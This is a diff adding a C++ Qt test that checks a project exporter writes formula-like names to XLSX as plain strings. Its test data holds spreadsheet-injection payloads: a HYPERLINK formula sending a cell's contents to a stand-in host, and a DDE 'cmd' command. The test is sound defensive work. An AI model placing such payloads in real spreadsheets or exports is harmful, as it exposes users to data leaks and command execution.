@@ -65,6 +65,7 @@ private Q_SLOTS:
     void report_paints_on_any_paged_device();
     void xlsx_holds_numbers_as_their_shortest_texts_in_two_sheets();
     void rows_without_a_distance_show_no_false_figures();
+    void xlsx_holds_names_that_look_like_formulas_as_strings();
     void failed_writes_leave_the_earlier_file_and_no_temporary();
     void example_project_exports_read_back();
 };
@@ -258,6 +259,51 @@ void ExportsTest::rows_without_a_distance_show_no_false_figures()
     const QString path = dir.filePath(QStringLiteral("overflow.xlsx"));
     QVERIFY(!WriteProjectXlsx(doc, result, path));
     QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
+}
+
+void ExportsTest::xlsx_holds_names_that_look_like_formulas_as_strings()
+{
+    if (!test::UnzipAvailable())
+        QSKIP("unzip is not here");
+    // Names a spreadsheet would run, in good rows, in a bad row as typed (its number
+    // cells too) and in the project information.
+    const QStringList names{QStringLiteral("=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"),
+                            QStringLiteral("+cmd|' /C calc'!A0"), QStringLiteral("@SUM(1+1)"),
+                            QStringLiteral("-1#车间"), QStringLiteral("=3+3")};
+    ProjectDocument doc = test::SmallProject();
+    doc.rows.clear();
+    doc.info.name = names[2];
+    doc.info.client = names[0];
+    for (const QString& name : names)
+        doc.rows.push_back(test::MakeRow({name, names[1], QStringLiteral("1000"), QStringLiteral("3"),
+                                          QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
+                                          QString(), QStringLiteral("10")}));
+    doc.rows.push_back(test::MakeRow({QStringLiteral("\t=3+3"), names[3], QStringLiteral("=1+1"),
+                                      QStringLiteral("-1.5"), QStringLiteral("0.15"), QStringLiteral("有"),
+                                      QStringLiteral("大于"), QString(), QStringLiteral("@A1")}));
+    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
+    QVERIFY(!result.rows.back().Good());
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("公式.xlsx"));
+    QVERIFY(!WriteProjectXlsx(doc, result, path));
+    QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
+    const QByteArray strings = test::ZipEntry(path, QStringLiteral("xl/sharedStrings.xml"));
+    for (const QString& sheet : {QStringLiteral("sheet1"), QStringLiteral("sheet2")}) {
+        const QByteArray xml = test::ZipEntry(path, QStringLiteral("xl/worksheets/%1.xml").arg(sheet));
+        QVERIFY(!xml.isEmpty());
+        QVERIFY2(!xml.contains("<f>") && !xml.contains("<f "), xml.constData());
+        // Every text is a shared string: no inline string that could hold a formula either.
+        QVERIFY2(!xml.contains("t=\"str\"") && !xml.contains("t=\"inlineStr\""), xml.constData());
+    }
+    // Each name as a string, exactly as written, the bad row's cells as typed.
+    for (const QString& text : names + QStringList{QStringLiteral("=1+1"), QStringLiteral("-1.5"),
+                                                   QStringLiteral("@A1")}) {
+        QString escaped = text;
+        escaped.replace(QLatin1Char('&'), QStringLiteral("&amp;")).replace(QLatin1Char('<'), QStringLiteral("&lt;"));
+        QVERIFY2(strings.contains((QStringLiteral("<t>") + escaped + QStringLiteral("</t>")).toUtf8()),
+                 qPrintable(text));
+    }
+    QVERIFY2(strings.contains("\t=3+3</t>"), strings.constData());
 }
 
 void ExportsTest::failed_writes_leave_the_earlier_file_and_no_temporary()
